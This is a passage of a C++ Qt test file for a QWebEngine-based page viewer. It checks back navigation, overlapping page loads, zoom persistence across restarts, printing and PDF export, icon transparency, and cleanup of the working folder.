    // The new page is drawn from its top before the reader goes back: that position is not the
    // one to come back to.
    QTRY_COMPARE(Child<PageView>(*FWindow, "text")->page()->scrollPosition().y(), 0.0);

    loaded.clear();
    QWidget *surface = Child<PageView>(*FWindow, "text")->focusProxy();
    // Press and release are sent one after the other, like a real click of the mouse's side
    // button. The row's other ways back, button and keyboard, are covered by other tests.
    QTest::mousePress(surface, Qt::BackButton, {}, QPoint(100, 100));
    QTest::mouseRelease(surface, Qt::BackButton, {}, QPoint(100, 100));
    waitForLoad(loaded);
    QCOMPARE(Child<PageView>(*FWindow, "text")->currentLocalPath(), page(QStringLiteral("long")));
    // Compared repeatedly, since the position may be restored only after the load has been
    // reported.
    QTRY_COMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("window.scrollY")).toInt(), leftAt);
    QVERIFY(!Child<QToolButton>(*FWindow, "btnBack")->isEnabled());
}

// A title clicked while the page of the one before is still coming in is shown, at any moment of
// that page's coming: the engine may drop the second navigation when the first page shows.
// delay: after the first page's file has been served, in ms; -1: at once.
void TestPageView::pageAskedForWhileAnotherComesIn_isShown_data()
{
    QTest::addColumn<int>("delay");
    QTest::newRow("at once") << -1;
    // The delays run from 0 to 30 ms, so the second request meets the first page at different
    // stages of its arrival.
    for (int delay : {0, 1, 3, 10, 30})
        QTest::newRow(qPrintable(QStringLiteral("%1 ms").arg(delay))) << delay;
}

void TestPageView::pageAskedForWhileAnotherComesIn_isShown()
{
    QFETCH(int, delay);
    makeWindow();
    clickTitle(QStringLiteral("a"));
    // Both are found as children of the view. The handler is wanted here in order to be wrapped,
    // not replaced.
    auto *profile = Child<PageView>(*FWindow, "text")->findChild<QWebEngineProfile *>();
    auto *files = Child<PageView>(*FWindow, "text")->findChild<QWebEngineUrlSchemeHandler *>();
    QVERIFY(profile && files);
    bool asked = false;
    const auto askForC = [this] { Child<PageView>(*FWindow, "text")->navigate(page(QStringLiteral("c"))); };
    // Reacts to the file of page b alone, and once. The pictures and the stylesheet of the pages
    // go through the same handler and must not set off further requests.
    ServedHook hook(files, [&](const QUrl &url) {
        if (asked || PageView::localPathOf(url) != page(QStringLiteral("b")))
            return;
        // Set before navigating, because that may lead to another call of the hook.
        asked = true;
        if (delay < 0)
            askForC();
        else
            QTimer::singleShot(delay, FWindow, askForC);
    });
    // The scheme is read from the page on display, which is why page a had to be loaded first.
    const QByteArray scheme = Child<PageView>(*FWindow, "text")->url().scheme().toLatin1();
    // A profile keeps one handler for a scheme, so the view's own has to be taken out before the
    // hook can go in.
    profile->removeUrlSchemeHandler(files);
    profile->installUrlSchemeHandler(scheme, &hook);
    // The hook lives on this function's stack. The guard was declared after it and so runs first,
    // taking the hook out of the profile before it is destroyed.
    const auto restore = qScopeGuard([&] {
        profile->removeUrlSchemeHandler(&hook);
        profile->installUrlSchemeHandler(scheme, files);
    });

    // Every finished load is noted with its path, because page b may or may not finish before page
    // c does.
    QStringList loadedAt;
    connect(Child<PageView>(*FWindow, "text"), &QWebEngineView::loadFinished, this,
            [&] { loadedAt << Child<PageView>(*FWindow, "text")->currentLocalPath(); });

    Child<PageView>(*FWindow, "text")->navigate(page(QStringLiteral("b")));
    QTRY_VERIFY_WITH_TIMEOUT(loadedAt.contains(page(QStringLiteral("c"))), kLoadTimeout);
    QVERIFY(asked);
    // Asked of the page itself, so that the view merely believing it shows page c would not be
    // enough.
    const QString shown = Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("location.href")).toString();
    QCOMPARE(PageView::localPathOf(QUrl(shown)), page(QStringLiteral("c")));
    QCOMPARE(historyNames().first(), QStringLiteral("c"));
}

void TestPageView::zoom_keysAndWheel_rememberedAcrossARestart()
{
    makeWindow();
    clickTitle(QStringLiteral("a"));
    QCOMPARE(Child<PageView>(*FWindow, "text")->zoomPercent(), 100);
    Child<QAction>(*FWindow, "actZoomIn")->trigger();
    Child<QAction>(*FWindow, "actZoomIn")->trigger();
    // Two steps up from 100: first 110, then 125.
    QCOMPARE(Child<PageView>(*FWindow, "text")->zoomPercent(), 125);
    QCOMPARE(Child<QStatusBar>(*FWindow, "Status")->currentMessage(), QStringLiteral("Масштаб: 125 %"));
    QWidget *surface = Child<PageView>(*FWindow, "text")->focusProxy();
    const QPoint at(100, 100);
    // An angle of 120 is one notch of an ordinary wheel. Together with Ctrl it is one more zoom
    // step, from 125 to 150.
    QWheelEvent wheel(at, surface->mapToGlobal(at), QPoint(), QPoint(0, 120), Qt::NoButton, Qt::ControlModifier,
                      Qt::NoScrollPhase, false);
    QApplication::sendEvent(surface, &wheel);
    QCOMPARE(Child<PageView>(*FWindow, "text")->zoomPercent(), 150);
    // The zoom stays with the view from page to page.
    clickTitle(QStringLiteral("b"));
    QTRY_COMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("window.devicePixelRatio")).toDouble(), 1.5);
    FWindow->close();
    // Closing the window is what stores the zoom, as a plain percentage in the base's conf.ini.
    QCOMPARE(IniFile(FBase + QStringLiteral("conf.ini")).readString("TfMain", "Zoom", ""), QByteArray("150"));

    // A second window on the same base takes the place of a new start of the program. The zoom is
    // there before any page is opened, and the page opened next is drawn with it.
    makeWindow();
    QCOMPARE(Child<PageView>(*FWindow, "text")->zoomPercent(), 150);
    clickTitle(QStringLiteral("a"));
    QTRY_COMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("window.devicePixelRatio")).toDouble(), 1.5);
    Child<QAction>(*FWindow, "actZoomReset")->trigger();
    QCOMPARE(Child<PageView>(*FWindow, "text")->zoomPercent(), 100);
}

// The PDF and the printed page both hold the page with its header picture: far more than an
// empty page's PDF.
void TestPageView::printAndPdf_writeTheStyledPage()
{
    makeWindow();
    // With no page open there is nothing to print; opening a page enables both actions.
    QVERIFY(!Child<QAction>(*FWindow, "actPrint")->isEnabled());
    clickTitle(QStringLiteral("a"));
    QVERIFY(Child<QAction>(*FWindow, "actPrint")->isEnabled() && Child<QAction>(*FWindow, "actSavePdf")->isEnabled());
    QCOMPARE(Child<QAction>(*FWindow, "actPrint")->shortcut(), QKeySequence(QKeySequence::Print));
    QTemporaryDir out;

    const QString pdf = out.path() + QStringLiteral("/Страница А.pdf");
    // The signal belongs to the page object and carries the file path first and the success flag
    // second, hence at(1) below.
    QSignalSpy saved(Child<PageView>(*FWindow, "text")->page(), &QWebEnginePage::pdfPrintingFinished);
    FWindow->SavePageAsPdf(pdf);
    QVERIFY(saved.wait(kLoadTimeout));
    QVERIFY(saved.last().at(1).toBool());
    const QByteArray bytes = readBytes(pdf);
    QVERIFY(bytes.startsWith("%PDF"));
    QVERIFY(bytes.contains("/Image")); // the header pictures came along
    QVERIFY2(bytes.size() > 10000, qPrintable(QString::number(bytes.size())));
    QVERIFY2(Child<QStatusBar>(*FWindow, "Status")->currentMessage().contains(pdf), qPrintable(Child<QStatusBar>(*FWindow, "Status")->currentMessage()));

    // A printer that writes into a PDF file, so the print path is tested without a device. It is
    // declared here and kept until printFinished, because the engine works with it after
    // PrintPage() has returned.
    QPrinter printer(QPrinter::HighResolution);
    printer.setOutputFormat(QPrinter::PdfFormat);
    printer.setOutputFileName(out.path() + QStringLiteral("/printed.pdf"));
    QSignalSpy printed(Child<PageView>(*FWindow, "text"), &QWebEngineView::printFinished);
    FWindow->PrintPage(&printer);
    QVERIFY(printed.wait(kLoadTimeout));
    QVERIFY(printed.last().at(0).toBool());
    QVERIFY(readBytes(out.path() + QStringLiteral("/printed.pdf")).size() > 10000);
    QVERIFY2(FErrors.isEmpty(), qPrintable(FErrors.join(QLatin1Char('\n'))));
}

void TestPageView::backButton_showsTheGlyphWithTransparentBackground()
{
    makeWindow();
    const QIcon icon = Child<QToolButton>(*FWindow, "btnBack")->icon();
    const QImage normal = icon.pixmap(QSize(16, 16), QIcon::Normal).toImage();
    const QImage disabled = icon.pixmap(QSize(16, 16), QIcon::Disabled).toImage();
    QCOMPARE(normal.size(), QSize(16, 16));
    // The corner lies outside the glyph and must be fully transparent in both states, while the
    // centre pixel below is solid. That pixel must not be magenta either.
    QCOMPARE(normal.pixelColor(0, 0).alpha(), 0);
    QCOMPARE(disabled.pixelColor(0, 0).alpha(), 0);
    QCOMPARE(normal.pixelColor(8, 8).alpha(), 255);
    QVERIFY(normal.pixelColor(8, 8) != QColor(255, 0, 255));
    // The grey half is the disabled glyph, not a greyed copy of the green one.
    const QColor green = normal.pixelColor(3, 8);
    const QColor grey = disabled.pixelColor(3, 8);
    // The margins, 40 here and 30 below, leave room for slightly different shades: clearly green
    // in one image, nearly equal red and green in the other.
    QVERIFY2(green.green() > green.red() + 40, qPrintable(green.name()));
    QVERIFY2(qAbs(grey.red() - grey.green()) < 30, qPrintable(grey.name()));
}

void TestPageView::close_removesTheWorkingFolder()
{
    makeWindow();
    // Asked for while the window is open, and checked to hold its files; otherwise its absence
    // after closing would prove nothing.
    const QString workDir = FWindow->GetWorkDir();
    QVERIFY(PageResourcesPresent(workDir));
    FWindow->close();
    QVERIFY(!QFileInfo::exists(workDir));
    QVERIFY2(FErrors.isEmpty(), qPrintable(FErrors.join(QLatin1Char('\n'))));
}

MOBIRUM_GUI_TEST_MAIN(TestPageView)

#include "tst_pageview.moc"
